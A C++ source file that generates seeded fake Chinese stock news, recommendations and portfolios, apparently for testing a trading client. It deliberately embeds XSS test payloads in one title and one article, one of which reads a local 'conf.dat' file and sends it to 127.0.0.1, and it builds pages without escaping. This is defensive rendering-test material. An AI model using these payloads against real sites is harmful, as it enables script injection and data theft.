/*
 * Makes up news, recommendations and portfolios from a seed and a last trading day. The
 * constructor builds the title lists, their versions and the one hostile title, and the const
 * methods leave them unchanged. Titles, TitlePage and Article read those lists; the other content
 * is computed afresh on each call from hashes taken through Mix, so the same question gets the
 * same answer. HistoryPortfolio starts from what Portfolio returns and cuts it down.
 */
#include "tools/encoders/KSContentGen.h"

#include <algorithm>
#include <cmath>
#include <cstdio>
#include <cstdlib>

#include "tools/encoders/SeedUniverse.h"

namespace {

const char* const kSubjects[] = {"沪指", "深成指", "创业板", "银行板块", "券商股", "白酒龙头", "新能源车", "半导体",
    "地产链", "医药股", "北向资金", "两市成交"};
const char* const kVerbs[] = {
    "震荡走高", "小幅回落", "放量上攻", "缩量整理", "午后翻红", "冲高回落", "强势涨停", "获资金流入"};
const char* const kTails[] = {
    "机构看好后市", "短线注意风险", "关注量能变化", "业绩预期改善", "政策利好频出", "估值处于低位"};
// The six-digit display code of a goods id (market × 1000000 + code).
std::string DisplayCode(uint32_t id)
{
    char buf[16];
    std::snprintf(buf, sizeof buf, "%06u", id % 1000000);
    return buf;
}

// A price near the previous close, by up to permille thousandths either way.
double NearPrice(const CSeedGoods& g, uint32_t key, int permille)
{
    const double close = g.preClose / 1000.0;
    // The remainder runs from 0 to twice permille, so the move is symmetric. With permille 30, key
    // 45 means +15 thousandths, and a close of 10.00 becomes 10.15.
    const double move = (static_cast<double>(key % static_cast<uint32_t>(2 * permille + 1)) - permille) / 1000.0;
    return std::max(0.01, std::round(close * (1.0 + move) * 100.0) / 100.0);
}

template <typename T, std::size_t N> const char* Pick(const T (&list)[N], uint32_t key) { return list[key % N]; }

// day is a number such as 20240315. The date fills the first ten characters with or without a
// time, which DayOfDateText relies on.
std::string DateText(uint32_t day, uint32_t secondOfDay, bool withTime)
{
    char buf[32];
    if (withTime)
        std::snprintf(buf, sizeof buf, "%04u-%02u-%02u %02u:%02u:%02u", day / 10000, day / 100 % 100, day % 100,
            secondOfDay / 3600 % 24, secondOfDay / 60 % 60, secondOfDay % 60);
    else
        std::snprintf(buf, sizeof buf, "%04u-%02u-%02u", day / 10000, day / 100 % 100, day % 100);
    return buf;
}

uint32_t DayOfDateText(const std::string& s)
{
    if (s.size() < 10)
        return 0;
    // Digits are read at fixed positions, so "2024-03-15 13:58:49" gives 20240315. std::stoul
    // throws when a part does not start with a number.
    return static_cast<uint32_t>(
        std::stoul(s.substr(0, 4)) * 10000 + std::stoul(s.substr(5, 2)) * 100 + std::stoul(s.substr(8, 2)));
}

// Values kept to a few decimals, so they print the same everywhere.
double Round(double v, int decimals)
{
    const double scale = std::pow(10.0, decimals);
    return std::round(v * scale) / scale;
}

// Title and content go in as markup without escaping, so tags in them stay tags in the page.
std::string ArticlePage(const std::string& title, const std::string& content)
{
    return "<html><head><meta http-equiv=\"Content-Type\" content=\"text/html; charset=gbk\"><title>" + title +
        "</title></head><body><h1>" + title + "</h1><p>" + content + "</p></body></html>";
}

}  // namespace

std::string KSArticleAudio()
{
    // MPEG-1 Layer III, 48 kHz, 128 kbit/s, one channel: every frame is 384
    // bytes (no padding at this rate), a four-byte header and side
    // information of zeros, which says no bits of sound follow, so each
    // frame decodes to 1152 samples of silence. 25 frames are 0.6 s.
    constexpr std::size_t kFrameBytes = 144 * 128000 / 48000;
    constexpr int kFrames = 25;
    std::string frame(kFrameBytes, '\0');
    frame[0] = '\xFF';
    frame[1] = '\xFB';  // MPEG-1, Layer III, no CRC
    frame[2] = '\x94';  // 128 kbit/s, 48 kHz, no padding
    frame[3] = '\xC0';  // one channel
    std::string out;
    for (int i = 0; i < kFrames; ++i)
        out += frame;
    return out;
}

// Test markup that the constructor appends to one title. If it is displayed as markup rather than
// text, PWNED appears in the document title or across the page.
std::string KSHostileTitleMarkup()
{
    return "<img src=x onerror=\"document.title='PWNED'\"><b style=\"position:fixed;inset:0;z-index:99\">PWNED</b>";
}

// Test article that Article serves for the title marked by m_HostileId. Scripts that run put PWNED
// into the document title, while the fixed div and the style sheet show themselves by turning the
// page red. The first and last paragraphs are ordinary text, so a page that drops too much can be
// told apart as well.
std::string KSHostileArticle()
{
    // What the page should still show, then every way markup might run.
    return "<p>本公司董事会及全体董事保证本公告内容不存在任何虚假记载。</p>"
           "<img src=x onerror=\"var r=new XMLHttpRequest();r.open('GET','../../conf.dat',false);r.send();"
           "document.title='PWNED '+r.responseText;new Image().src='http://127.0.0.1:9/?'+r.responseText\">"
           "<svg onload=\"document.title='PWNED'\"><animate attributeName=href to=\"javascript:document.title='PWNED'\"/>"
           "<set attributeName=onmouseover to=\"document.title='PWNED'\"/></svg>"
           "<script>document.title='PWNED'</script>"
           "<iframe srcdoc=\"<script>parent.document.title='PWNED'</script>\"></iframe>"
           "<object data=\"javascript:document.title='PWNED'\"></object><embed src=\"javascript:document.title='PWNED'\">"
           "<meta http-equiv=refresh content=\"0;url=javascript:document.title='PWNED'\">"
           "<base href=\"http://127.0.0.1:9/\"><form action=\"http://127.0.0.1:9/\"><input name=q value=PWNED></form>"
           "<noscript><p title=\"</noscript><img src=x onerror=document.title='PWNED'>\"></p></noscript>"
           "<math><mtext><table><mglyph><style><img src=x onerror=\"document.title='PWNED'\"></style></mglyph></table></mtext></math>"
           "<a href=\"&#106;avascript:document.title='PWNED'\">资料</a> <a href=\"$FUN_TC\">交易工具</a> "
           "<a href=\"$NEWS_102_1\">相关报道</a>"
           "<div style=\"position:fixed;top:0;left:0;width:100%;height:100%;background:#c00;z-index:9999\">PWNED</div>"
           "<style>body{background:#c00}</style>"
           "<p>特此公告。</p>";
}

CKSContent::CKSContent(uint32_t seed, int titlesPerClass, uint32_t lastDay, const std::string& hostileCode)
    : m_Seed(seed), m_LastDay(lastDay)
{
    for (uint32_t cls : NewsClasses()) {
        // Without a positive titlesPerClass, each class gets its own size from 20 to 40.
        const int n = titlesPerClass > 0 ? titlesPerClass : 20 + static_cast<int>(Mix(cls, 2) % 21);
        // The pages count their pages by it: the class's number of titles.
        m_Versions[cls] = static_cast<uint32_t>(n);
        auto& titles = m_Titles[cls];
        titles.reserve(static_cast<std::size_t>(n));
        // Index 0 is the newest title. The three titles of a day are stamped 15:00:00, 13:58:49
        // and 12:57:38, so times fall along with the index.
        for (int i = 0; i < n; ++i) {
            const uint32_t key = Mix(cls, 3, static_cast<uint32_t>(i));
            KSNewsTitle t;
            // Ids fall as the index rises: class 102 with 30 titles runs from 10200030 down to
            // 10200001. Classes keep separate id ranges as long as none has more than 100000
            // titles.
            t.id = cls * 100000u + static_cast<uint32_t>(n - i);
            // Flags above 127 are kept: the client widens the byte with its sign.
            t.flag = key % 7 == 0 ? static_cast<uint8_t>(0x80 | (key >> 8)) : static_cast<uint8_t>(key % 3);
            t.title = Sentence(key, 3);
            // Company news name their stock, code after the name; the shares
            // take turns, so the newest titles speak of every one of them.
            if (cls == 102) {
                const auto& shares = Shares();
                const CSeedGoods& g = shares[static_cast<std::size_t>(i) % shares.size()];
                t.title = g.name + "(" + DisplayCode(g.id) + ")：" + Sentence(key, 2);
                // An m_HostileId of 0 means that no title is marked yet, so just the newest title
                // of that stock gets the markup although the shares come round again. Nothing is
                // marked when the list is too short to reach the stock.
                if (m_HostileId == 0 && !hostileCode.empty() && DisplayCode(g.id) == hostileCode) {
                    m_HostileId = t.id;
                    t.title += KSHostileTitleMarkup();
                }
            }
            // Three titles a day, newest first; every eighth date carries no time.
            t.date = DateText(
                KSTradingDayBefore(m_LastDay, i / 3), 15 * 3600 - static_cast<uint32_t>(i % 3) * 3671, key % 8 != 0);
            titles.push_back(std::move(t));
        }
    }
}

const std::vector<uint32_t>& CKSContent::NewsClasses()
{
    static const std::vector<uint32_t> classes = {100, 101, 102, 103, 104, 105, 106, 107, 603, 604, 605, 606};
    return classes;
}

const std::vector<CSeedGoods>& CKSContent::Shares() const { return CSeedUniverse::CoreShares(m_Seed); }

const CSeedGoods* CKSContent::Share(const std::string& code) const
{
    char* end = nullptr;
    const unsigned long id = std::strtoul(code.c_str(), &end, 10);
    // Empty text and text with anything after the number are refused.
    if (code.empty() || *end != '\0')
        return nullptr;
    // A six-digit code alone is a Shanghai one or, failing that, Shenzhen's.
    if (const CSeedGoods* g = CSeedUniverse::FindCoreShare(m_Seed, static_cast<uint32_t>(id)))
        return g;
    // "000001" is tried as id 1 first and then as 1000001. A seven-digit full id has only the
    // first lookup.
    return code.size() == 6 ? CSeedUniverse::FindCoreShare(m_Seed, 1000000u + static_cast<uint32_t>(id)) : nullptr;
}

// Many callers pass a small constant of their own as one argument, which keeps draws for different
// purposes apart. A new use should take a constant not used yet.
uint32_t CKSContent::Mix(uint32_t a, uint32_t b, uint32_t c) const { return SeedHash(m_Seed, a, b, c); }

std::string CKSContent::Sentence(uint32_t key, int parts) const
{
    // Each part picks with different bits of the key, so subject, verb and tail vary separately.
    std::string s = Pick(kSubjects, key);
    if (parts > 1)
        s += Pick(kVerbs, key >> 8);
    if (parts > 2) {
        s += "，";
        s += Pick(kTails, key >> 16);
    }
    return s;
}

uint32_t CKSContent::ClassVersion(uint32_t newsClass) const
{
    const auto it = m_Versions.find(newsClass);
    // A class outside NewsClasses has version 0, in line with the empty list that Titles gives for
    // it.
    return it == m_Versions.end() ? 0 : it->second;
}

const std::vector<KSNewsTitle>& CKSContent::Titles(uint32_t newsClass) const
{
    // The empty list is static because the method returns a reference, which must outlive the
    // call.
    static const std::vector<KSNewsTitle> none;
    const auto it = m_Titles.find(newsClass);
    return it == m_Titles.end() ? none : it->second;
}

std::vector<KSNewsTitle> CKSContent::TitlePage(
    uint32_t newsClass, uint32_t first, uint32_t count, uint32_t selector) const
{
    std::vector<KSNewsTitle> out;
    // index counts only titles that pass the selector, so first is an offset into the filtered
    // list. With three titles on the chosen day, first 2 and count 3 return one title. A selector
    // of 0 takes all days.
    uint32_t index = 0;
    for (const auto& t : Titles(newsClass)) {
        if (selector != 0 && DayOfDateText(t.date) != selector)
            continue;
        if (index >= first && out.size() < count)
            out.push_back(t);
        ++index;
    }
    return out;
}

bool CKSContent::Article(uint32_t newsClass, uint32_t id, KSNewsArticle* out) const
{
    // The search stays within the given class, so an id paired with the wrong class returns false
    // and leaves out untouched.
    for (const auto& t : Titles(newsClass)) {
        if (t.id != id)
            continue;
        KSNewsArticle a;
        a.id = id;
        a.flag = t.flag;
        a.newsClass = newsClass;
        a.title = t.title;
        a.date = t.date;
        for (int p = 0; p < 4; ++p)
            a.content += Sentence(Mix(newsClass, id, static_cast<uint32_t>(p)), 3) + "。";
        if (newsClass == 102 && id == m_HostileId && m_HostileId != 0)
            a.content = KSHostileArticle();
        // The archive is built after the content is final, so its page shows the same article, the
        // hostile one included. Every third id has an archive.
        if (id % 3 == 0) {
            std::vector<KSArchiveFile> files = {{std::to_string(id) + "/index.html", ArticlePage(a.title, a.content)}};
            // 今日视点 reads its article aloud.
            if (newsClass == 100)
                files.push_back({std::to_string(id) + "/" + kKSArticleAudioName, KSArticleAudio()});
            a.archive = KSZipArchive(files);
        }
        *out = std::move(a);
        return true;
    }
    return false;
}

std::vector<KSStockNewsItem> CKSContent::StockNews(const std::vector<std::string>& codes) const
{
    std::vector<KSStockNewsItem> out;
    for (const auto& code : codes) {
        // The code's bytes are folded into one number, so a code gets the same items whatever its
        // place in the list.
        uint32_t h = 0;
        for (unsigned char ch : code)
            h = h * 131 + ch;
        const uint32_t key = Mix(h, 4);
        const int n = 1 + static_cast<int>(key % 3);
        for (int i = 0; i < n; ++i) {
            KSStockNewsItem item;
            // The last digit is the item's index, at most 2, so the items of one code cannot share
            // an id. Ids lie between 700000 and 799992.
            item.id = 700000 + (key >> 4) % 10000 * 10 + static_cast<uint32_t>(i);
            item.code = code;
            // The stock's own name when it is a share of the universe.
            const CSeedGoods* g = Share(code);
            item.title = (g ? g->name : std::string(Pick(kSubjects, key >> 12))) + "：" +
                Sentence(Mix(key, static_cast<uint32_t>(i)), 2);
            item.date = DateText(KSTradingDayBefore(m_LastDay, i), 10 * 3600 + static_cast<uint32_t>(i) * 61, true);
            out.push_back(std::move(item));
        }
    }
    return out;
}

KSStockNewsDetail CKSContent::StockNewsDetail(uint32_t id, const std::string& code) const
{
    // Nothing is looked up: any id gets a detail made from its hash, and code is merely copied
    // through.
    const uint32_t key = Mix(id, 5);
    KSStockNewsDetail d;
    d.id = id;
    d.code = code;
    d.title = Sentence(key, 2);
    d.date = DateText(KSTradingDayBefore(m_LastDay, static_cast<int>(key % 5)), 9 * 3600 + key % 3600, true);
    d.content = Sentence(key >> 3, 3) + "。" + Sentence(key >> 5, 3) + "。";
    return d;
}

std::vector<KSDayRecommendation> CKSContent::DayRecommendations(uint32_t date) const
{
    const uint32_t key = Mix(date, 6);
    // A day has 3 to 8 recommendations.
    const int n = 3 + static_cast<int>(key % 6);
    std::vector<KSDayRecommendation> out;
    for (int i = 0; i < n; ++i) {
        const uint32_t k = Mix(date, 7, static_cast<uint32_t>(i));
        KSDayRecommendation r;
        // The kind also chooses the half of the price range used below: kind 0 gives NearPrice
        // keys 0 to 30, a move of -3 % to 0, and kind 1 gives keys 30 to 60, a move of 0 to +3 %.
        r.kind = static_cast<uint16_t>(k % 2);
        // The list walks along neighbouring shares from a hashed start, instead of drawing each
        // one at random and risking repeats.
        const CSeedGoods& g = Shares()[(key + static_cast<uint32_t>(i)) % Shares().size()];
        r.code = std::to_string(g.id);
        r.quantity = 100.0 * (1 + k % 50);
        // Buy a little below the previous close, sell a little above it.
        r.price = static_cast<float>(NearPrice(g, (k >> 8) % 31 + (r.kind ? 30 : 0), 30));
        out.push_back(std::move(r));
    }
    return out;
}

std::vector<KSStockRecommendation> CKSContent::StockRecommendations(const std::string& code) const
{
    uint32_t h = 0;
    for (unsigned char ch : code)
        h = h * 131 + ch;
    const uint32_t key = Mix(h, 8);
    std::vector<KSStockRecommendation> out;
    // The count runs from 0 to 5, so an empty list is a normal answer.
    const int n = static_cast<int>(key % 6);
    for (int i = 0; i < n; ++i) {
        const uint32_t k = Mix(h, 9, static_cast<uint32_t>(i));
        KSStockRecommendation r;
        r.kind = static_cast<uint16_t>(k % 2);
        // The oldest comes first: two entries lie 6 and 3 trading days before the last day.
        r.date = KSTradingDayBefore(m_LastDay, (n - i) * 3);
        r.quantity = 100.0 * (1 + k % 30);
        // A code that Share does not know still gets a price, drawn between 3.00 and 32.99.
        const CSeedGoods* g = Share(code);
        r.price = static_cast<float>(g ? NearPrice(*g, k >> 8, 60) : Round(3.0 + (k >> 8) % 3000 / 100.0, 2));
        out.push_back(r);
    }
    return out;
}

std::vector<KSCurvePoint> CKSContent::ReturnCurve() const
{
    std::vector<KSCurvePoint> out;
    double value = 1.0;
    for (int i = 59; i >= 0; --i) {
        const uint32_t k = Mix(static_cast<uint32_t>(i), 10);
        // A step lies between -1.90 % and +2.10 %, so the curve tends slightly upwards. The
        // rounded value feeds the next step, and hashing i rather than the date gives the same
        // shape for any last day.
        value = Round(value * (1.0 + (static_cast<double>(k % 401) - 190.0) / 10000.0), 4);
        out.push_back({KSTradingDayBefore(m_LastDay, i), value});
    }
    return out;
}

KSPortfolio CKSContent::Portfolio() const
{
    KSPortfolio p;
    p.initialCapital = 1000000.0;
    const uint32_t key = Mix(11);
    const auto& shares = Shares();
    // There are 4 to 7 positions.
    const int n = 4 + static_cast<int>(key % 4);
    // Up to 80 % of the capital goes into the positions, in equal parts;
    // the rest stays cash.
    const double budget = p.initialCapital * (0.5 + (key >> 8) % 31 / 100.0) / n;
    double spent = 0;
    for (int i = 0; i < n; ++i) {
        const uint32_t k = Mix(12, static_cast<uint32_t>(i));
        const CSeedGoods& g = shares[(key + static_cast<uint32_t>(i) * 3) % shares.size()];
        KSPosition z;
        z.code = std::to_string(g.id);
        z.secondText = g.name;
        // Bought some time ago, within 12 % of today's price.
        z.costPrice = NearPrice(g, k >> 8, 120);
        // Quantities are whole lots of 100: a budget of 125000 at 13.20 buys 9400. One lot is
        // taken even when the budget does not cover it, which is why the cash below is held at 0
        // or more.
        z.quantity = std::max(100.0, std::floor(budget / z.costPrice / 100.0) * 100.0);
        // Realised profit of earlier sales, and what the position cost.
        z.value3 = Round(static_cast<double>(k >> 20 & 0xFF) * 10.0, 2);
        z.value4 = Round(z.quantity * z.costPrice, 2);
        spent += z.quantity * z.costPrice;
        p.positions.push_back(std::move(z));
    }
    p.cash = Round(std::max(0.0, p.initialCapital - spent), 2);
    return p;
}

std::vector<uint32_t> CKSContent::HistoryDates() const
{
    std::vector<uint32_t> out;
    // Ten dates, five trading days apart, run from the oldest up to the last day itself.
    for (int i = 9; i >= 0; --i)
        out.push_back(KSTradingDayBefore(m_LastDay, i * 5));
    return out;
}

bool CKSContent::HistoryPortfolio(uint32_t date, KSPortfolio* out) const
{
    const auto dates = HistoryDates();
    bool known = false;
    for (uint32_t d : dates)
        known = known || d == date;
    // Only dates that HistoryDates lists have a portfolio; for others out is left alone.
    if (!known)
        return false;
    KSPortfolio p = Portfolio();
    const uint32_t key = Mix(date, 13);
    // At least one position stays, and those kept are the first ones of today's portfolio, with
    // their codes and cost prices.
    p.positions.resize(1 + key % p.positions.size());
    uint32_t number = 1;
    double spent = 0;
    for (auto& z : p.positions) {
        // The number must be set before the quantity, whose hash includes it. The quantity becomes
        // one to ten tenths of today's in whole lots: 9400 at three tenths gives 2800.
        z.number = number++;
        // The position was being built up: at most what it holds today.
        z.quantity = std::max(100.0, std::floor(z.quantity * (1 + Mix(date, 14, z.number) % 10) / 1000.0) * 100.0);
        z.value4 = Round(z.quantity * z.costPrice, 2);
        spent += z.value4;
    }
    p.cash = Round(std::max(0.0, p.initialCapital - spent), 2);
    *out = std::move(p);
    return true;
}

KSSearchResult CKSContent::Search(uint32_t newsClass, const std::string& keyword) const
{
    // No list is searched: any keyword, even an empty one, gets one result built from its hash and
    // the class.
    uint32_t h = 0;
    uint32_t sum = 0;
    for (unsigned char ch : keyword) {
        h = h * 131 + ch;
        sum += ch;
    }
    const uint32_t key = Mix(h, newsClass, 15);
    KSSearchResult r;
    r.id = 900000 + key % 100000;
    r.flag = static_cast<uint8_t>(key % 3);
    r.newsClass = newsClass;
    r.keyword = keyword;
    r.title = keyword + "：" + Sentence(key, 2);
    r.content = Sentence(key >> 4, 3) + "。";
    r.date = DateText(KSTradingDayBefore(m_LastDay, static_cast<int>(key % 10)), 14 * 3600, true);
    // The byte sum lets a caller choose the case by keyword: "aa" sums to 194 and gets an archive,
    // "ab" sums to 195 and gets none.
    if (sum % 2 == 0)
        r.archive = KSZipArchive({{std::to_string(r.id) + "/index.html", ArticlePage(r.title, r.content)}});
    return r;
}
